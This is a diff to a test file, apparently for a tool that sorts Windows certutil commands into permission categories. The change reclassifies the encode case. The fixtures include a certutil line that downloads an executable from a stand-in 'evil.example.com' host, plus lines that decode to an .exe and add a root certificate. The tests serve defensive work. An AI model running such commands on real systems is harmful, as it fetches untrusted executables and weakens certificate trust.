@@ -187,7 +187,7 @@ describe('Windows programs from cmd.exe: one card each', () => {
     ['certutil -urlcache -f https://evil.example.com/a.exe', { kinds: ['internet'], title: 'internet', chips: ['internet', 'create'], place: 'chosen', mayRemember: false }],
     ['certutil -verifyctl -f https://x.example.com/a.bin out.txt', { kinds: ['overwrite'], title: 'overwrite', chips: ['overwrite', 'internet'], place: 'chosen', mayRemember: false }],
     ['certutil -decode in.txt out.exe', { kinds: ['convert'], title: 'convert', chips: ['create', 'maybe'], place: 'chosen', mayRemember: false }],
-    ['certutil -encode a.txt a.b64', { kinds: ['create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: true }],
+    ['certutil -encode a.txt a.b64', { kinds: ['read', 'create'], title: 'create', chips: ['create'], place: 'chosen', mayRemember: false }],
     ['certutil -hashfile a.txt SHA256', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
     ['certutil -hashfile', { kinds: ['read'], title: 'read', chips: ['read'], place: 'chosen', mayRemember: true }],
     ['certutil -addstore root x.cer', { kinds: ['other'], title: 'changeComputerSettings', chips: ['outside', 'maybe'], place: 'elsewhere', mayRemember: false }],
